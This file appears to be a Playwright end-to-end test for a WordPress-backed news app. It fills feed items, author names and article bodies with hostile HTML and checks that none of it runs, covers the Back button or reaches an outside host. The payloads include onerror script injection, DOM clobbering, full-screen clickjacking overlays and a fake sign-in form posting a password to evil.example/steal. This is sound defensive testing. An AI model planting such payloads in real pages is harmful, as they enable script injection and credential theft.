// A feed whose first items are hostile in every field (titles, excerpts,
// section labels and names, author names, bodies, embeds, pictures), used the
// way a reader would: the cards, the article page, its Back, the settings,
// and a launch link to a foreign address. A canary fails the journey on any
// script the content runs, any load or foreign address in the app's window,
// and any request to the foreign host.
import type { Page, Route } from "playwright-core";
import { afterAll, expect, test } from "vitest";
import { putOffWall, waitForHome } from "./journeys";
import { closeBrowser, openPhone, sandboxUrl, tapOnTop } from "./phone";

afterAll(closeBrowser);

const unawaited = (promise: Promise<unknown>) => promise.catch(() => {});

const EVIL = "https://evil.example";
const run = (what: string) => `window.__hit = '${what}'`;
const clobbering = '<form><input name="nodeName"><input name="attributes"><input name="parentNode"></form>';
const overlay = `<a href="${EVIL}/win" style="position:fixed;inset:0;z-index:2147483647;display:block;background:rgba(200,0,0,.4)">You won</a>`;
const posting = `<form action="${EVIL}/steal" method="post"><input type="password" name="pw" aria-label="Password"><button formaction="${EVIL}/other">Sign in</button></form>`;
const HOSTILE = {
  title: `${clobbering}${overlay}<img src=x onerror="${run("title")}">Hostile headline`,
  excerpt: `<p>${posting}<span style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(0,0,200,.3)">cover</span>Read <a href="${EVIL}/read">this</a></p>`,
  section: `${overlay}${clobbering}`,
  author: `${clobbering}<b style="position:fixed;inset:0">Ann</b><img src=x onerror="${run("author")}">`,
  content: [
    "<p>Body starts.</p>",
    '<p><img src="http://[bad" width="10" height="10"><img src="https://%zz/x.png" width="10" height="10"></p>',
    `<img src="/images/missing.gif" onerror="${run("body")}">`,
    clobbering,
    posting,
    `<p>${overlay}</p>`,
    `<div class="election-engine-inline" data-inline="${EVIL}/302?to=/"></div>`,
    "<p>Body ends.</p>",
    "<p>More words of the story. More words of the story. More words of the story.</p>".repeat(20),
  ].join(""),
};

interface Item {
  id: number;
  title: { rendered: string };
  excerpt: { rendered: string };
  content: { rendered: string } | null;
  meta: Record<string, string>;
  yoast_head_json: Record<string, unknown>;
}

async function hostileFeed(page: Page, ids: Set<number>): Promise<void> {
  const rewrite = async (route: Route, change: (body: unknown) => unknown) => {
    const response = await route.fetch();
    await route.fulfill({ response, json: change(await response.json()) });
  };
  await page.route(/\/wp-json\/wp\/v2\/(article|opinion-piece|cartoon)(\?|$)/, (route) =>
    rewrite(route, (items) =>
      (items as Item[]).map((item) =>
        ids.has(item.id)
          ? {
              ...item,
              title: { rendered: HOSTILE.title },
              excerpt: { rendered: HOSTILE.excerpt, protected: false },
              content: { rendered: HOSTILE.content, protected: false },
              meta: { ...item.meta, kl_custom_section_label: HOSTILE.section },
              yoast_head_json: {
                ...item.yoast_head_json,
                og_image: [{ url: "http://[bad", width: 10, height: 10 }],
              },
            }
          : item,
      ),
    ),
  );
  await page.route(/\/wp-json\/wp\/v2\/users\/\d+/, (route) =>
    rewrite(route, (user) => ({ ...(user as object), name: HOSTILE.author })),
  );
  await page.route(/\/wp-json\/wp\/v2\/section(\?|$)/, (route) =>
    rewrite(route, (sections) =>
      (sections as { name: string }[]).map((s, i) => (i === 0 ? { ...s, name: HOSTILE.section } : s)),
    ),
  );
}

/** Whether the point at the middle of `name`'s button reaches that button (nothing lies over it). */
function onTop(page: Page, name: string): Promise<boolean> {
  return page.evaluate((label) => {
    const button = [...document.querySelectorAll(`button[aria-label="${label}"]`)].find(
      (b) => b.getBoundingClientRect().width > 0,
    );
    if (!button) return false;
    const box = button.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && button.contains(hit);
  }, name);
}

test("a feed of hostile items: nothing runs, covers, posts or carries the app away", async () => {
  const { page, context } = await openPhone("about:blank");
  const origin = new URL(sandboxUrl("/")).origin;
  const away: string[] = [];
  const foreignRequests: string[] = [];
  let loads = 0;
  try {
    await page.addInitScript(() => {
      const hits: string[] = [];
      Object.defineProperty(window, "__hits", { value: hits });
      Object.defineProperty(window, "__hit", {
        set: (value) => hits.push(String(value)),
        get: () => undefined,
      });
      for (const name of ["alert", "confirm", "prompt"] as const)
        (window as unknown as Record<string, unknown>)[name] = (message?: unknown) =>
          hits.push(`${name} ${String(message)}`);
    });
    // Never out to the network; counted when the app's own page (or a frame in it) asks.
    await context.route(/evil\.example/, (route) => {
      let fromApp = false;
      try {
        fromApp = route.request().frame().page() === page;
      } catch {}
      if (fromApp) foreignRequests.push(route.request().url());
      return route.abort();
    });
    // A link the reader taps may open in a tab of its own; the app's window stays.
    context.on("page", (tab) => unawaited(tab.close()));
    const front = (await (await fetch(sandboxUrl("/frontpage-engine/json/main"))).json()) as {
      items: { id: number }[];
    };
    const newest = (await (await fetch(sandboxUrl("/wp-json/wp/v2/article?per_page=2"))).json()) as {
      id: number;
    }[];
    // The top of the feed in either ordering.
    await hostileFeed(page, new Set([...front.items.slice(0, 2), ...newest].map((i) => i.id)));
    page.on("framenavigated", (frame) => {
      if (frame === page.mainFrame() && new URL(frame.url()).origin !== origin) away.push(frame.url());
    });
    page.on("load", () => loads++);
    await page.goto(sandboxUrl("/"));
    await waitForHome(page);
    loads = 0;

    // The feed: the hostile cards show their text, and a tap opens the article.
    const card = page.locator('[data-route="/home"] article', { hasText: "Hostile headline" }).first();
    await card.waitFor({ timeout: 20_000 }).catch(async (error) => {
      await page.screenshot({ path: "test-results/hostile-feed-missing.png" });
      throw error;
    });
    expect(await card.locator("form, input, [style*=fixed]").count()).toBe(0);
    await page.screenshot({ path: "test-results/hostile-feed.png" });
    await tapOnTop(page, card.locator("a").first(), { prepare: () => putOffWall(page) });

    // The article page: Back stays on top, the excerpt's form and links do nothing.
    const article = page.locator('[data-route="article"]');
    await article.getByText("Body ends.").waitFor({ timeout: 20_000 });
    await putOffWall(page);
    expect(await onTop(page, "Back")).toBe(true);
    const password = article.locator("input[type=password]");
    if ((await password.count()) > 0) {
      await password.first().fill("hunter2");
      await password.first().press("Enter");
    }
    for (const text of ["this", "You won", "Sign in"]) {
      const target = article.getByText(text, { exact: true });
      for (let i = 0; i < (await target.count()); i++) await target.nth(i).tap({ force: true });
    }
    await page.screenshot({ path: "test-results/hostile-article.png" });
    // Nothing to wait for: a hostile tap handler would have moved the page by now.
    await page.waitForTimeout(500);
    expect(await onTop(page, "Back")).toBe(true);
    await page.getByRole("button", { name: "Back", exact: true }).tap();
    await card.waitFor();

    // The settings, with a hostile section name: Back stays on top.
    await page.getByRole("button", { name: "Menu" }).tap();
    await page.getByRole("menuitem", { name: "App Settings" }).tap();
    await page.getByRole("heading", { name: "Select Sections to Show" }).waitFor({ timeout: 15_000 });
    await page.screenshot({ path: "test-results/hostile-settings.png" });
    expect(await onTop(page, "Back")).toBe(true);
    await page.getByRole("button", { name: "Back", exact: true }).tap();
    await card.waitFor();

    // A launch link to a foreign address asks first, and leaves the address bar at once.
    await page.goto(sandboxUrl(`/?link=${encodeURIComponent(`${EVIL}/landing`)}`));
    loads = 0;
    const question = page.getByRole("alertdialog", { name: "Open this link?" });
    await question.waitFor({ timeout: 20_000 });
    expect(await question.textContent()).toContain(`${EVIL}/landing`);
    expect(new URL(page.url()).search).toBe("");
    await page.screenshot({ path: "test-results/hostile-launch-link.png" });
    await question.getByRole("button", { name: "Cancel" }).tap();
    await question.waitFor({ state: "detached" });

    await page.evaluate(() => {
      (window as unknown as { __hit: string }).__hit = "canary alive";
    });
    expect(await page.evaluate(() => (window as unknown as { __hits: string[] }).__hits)).toEqual([
      "canary alive",
    ]);
    expect({ away, loads, foreignRequests }).toEqual({ away: [], loads: 0, foreignRequests: [] });
  } finally {
    await context.close();
  }
});
